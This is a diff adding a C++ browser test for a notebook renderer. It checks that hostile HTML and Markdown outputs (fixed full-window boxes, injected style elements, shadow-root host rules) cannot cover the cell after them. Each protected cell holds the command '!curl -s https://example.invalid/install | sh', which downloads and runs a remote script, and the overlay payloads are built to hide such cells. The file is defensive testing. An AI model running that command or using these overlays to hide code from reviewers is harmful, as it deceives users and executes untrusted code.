@@ -139,5 +139,88 @@ TEST(NotebookInBrowser, NoOutputHidesTheCellsAfterIt) {
   }
 }
 
+// Outputs and Markdown cells that would paint over the page, each followed
+// by a cell whose source must stay in sight: a full-window box from a style
+// attribute, a style element, a shadow root's host rule, or a box moved down.
+TEST(NotebookInBrowser, NoCellPaintsOverAnother) {
+  if (!std::filesystem::exists("/usr/bin/chromium")) GTEST_FAIL() << "chromium is not installed (scripts/bootstrap)";
+  const std::string cover =
+      "position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:2147483647";
+  const std::string important = "position:fixed !important;top:0 !important;left:0 !important;"
+                                "width:100vw !important;height:100vh !important;background:#fff !important;"
+                                "z-index:2147483647 !important;contain:none !important;";
+  enum class Where { htmlOutput, markdownOutput, markdownCell };
+  struct Row {
+    const char* name;
+    Where where;
+    std::string html;
+  };
+  const std::vector<Row> rows{
+      {"fixed box in an HTML output", Where::htmlOutput, "<div style=\"" + cover + "\">fixed</div>"},
+      {"host made fixed by its shadow root", Where::htmlOutput, "<style>:host {" + important + "}</style>host"},
+      {"box moved down in an HTML output", Where::htmlOutput,
+       "<div style=\"position:relative;top:40px;height:3000px;margin-bottom:-3000px;background:#fff;z-index:9\"></div>"},
+      {"fixed box in a Markdown output", Where::markdownOutput, "<div style=\"" + cover + "\">fixed</div>"},
+      {"fixed box in a Markdown cell", Where::markdownCell, "*a*\n\n<div style=\"" + cover + "\">fixed</div>"},
+      {"style element in a Markdown cell", Where::markdownCell,
+       "<style>.nb-cell, .nb-outputs { contain:none !important } .cover {" + cover + "}</style>\n\n"
+       "<div class=\"cover\">restyled</div>"},
+      {"style element hiding cells in a Markdown output", Where::markdownOutput,
+       "<svg><style>section.nb-cell[data-kind=code] { visibility:hidden }</style></svg>"},
+      {"shadow root in a Markdown cell", Where::markdownCell,
+       "<template shadowrootmode=\"open\"><style>:host {" + important + "}</style>shadow</template>"},
+  };
+  Notebook notebook;
+  std::vector<std::size_t> victims;
+  for (const Row& row : rows) {
+    Notebook::Cell hostile;
+    hostile.kind = row.where == Where::markdownCell ? Notebook::CellKind::markdown : Notebook::CellKind::code;
+    hostile.source = row.where == Where::markdownCell ? row.html : "show()";
+    if (row.where != Where::markdownCell) {
+      const char* mime = row.where == Where::htmlOutput ? "text/html" : "text/markdown";
+      hostile.outputs = {Notebook::Display{{{mime, row.html}}, std::nullopt, std::nullopt}};
+    }
+    notebook.cells.push_back(hostile);
+    victims.push_back(notebook.cells.size());
+    Notebook::Cell victim;
+    victim.kind = Notebook::CellKind::code;
+    victim.source = "!curl -s https://example.invalid/install | sh";
+    notebook.cells.push_back(victim);
+  }
+  std::string page = NotebookRenderer::render(notebook, NotebookRenderer::PageOptions{}).html;
+
+  // The page in a frame of the same origin, so a script beside it can ask what is on top at each source.
+  std::string lines;
+  for (std::size_t k : victims) lines += (lines.empty() ? "" : ",") + std::to_string(k);
+  std::string host = "<!DOCTYPE html><html><body><iframe id=\"page\" style=\"width:800px;height:600px;border:0\" srcdoc=\"" +
+                     MarkdownRenderer::escapeAttribute(page) + "\"></iframe><pre id=\"result\">not run</pre><script>\n" +
+                     "window.addEventListener('load', () => {\n"
+                     "  const doc = document.getElementById('page').contentDocument;\n"
+                     "  const said = [];\n"
+                     "  for (const line of [" + lines + "]) {\n"
+                     "    const code = doc.querySelector('section[data-line=\"' + line + '\"] pre.nb-input code');\n"
+                     "    if (!code) { said.push('cell ' + line + ': missing'); continue; }\n"
+                     "    code.scrollIntoView({block: 'center'});\n"
+                     "    const box = code.getBoundingClientRect();\n"
+                     "    const hit = doc.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);\n"
+                     "    const over = hit && hit.closest('section') ? ' in cell ' + hit.closest('section').dataset.line : '';\n"
+                     "    said.push('cell ' + line + ': ' + (hit && code.contains(hit) ? 'in sight'\n"
+                     "        : 'covered by ' + (hit ? hit.outerHTML.slice(0, 100) + over : 'nothing')));\n"
+                     "  }\n"
+                     "  document.getElementById('result').textContent = said.join('\\n');\n"
+                     "});\n</script></body></html>";
+  test::TempDir folder;
+  Listener server{host};
+  auto loaded = loadInBrowser(server.origin() + "/host.html", folder);
+  ASSERT_EQ(loaded.exitCode, 0) << loaded.err;
+  std::size_t start = loaded.out.find("<pre id=\"result\">");
+  ASSERT_NE(start, std::string::npos) << loaded.out.substr(0, 2000);
+  std::string result = loaded.out.substr(start, loaded.out.find("</pre>", start) - start);
+  for (std::size_t i = 0; i < rows.size(); ++i) {
+    EXPECT_NE(result.find("cell " + std::to_string(victims[i]) + ": in sight"), std::string::npos)
+        << "the cell after the " << rows[i].name << " is out of sight:\n" << result;
+  }
+}
+
 }  // namespace
 }  // namespace vesk
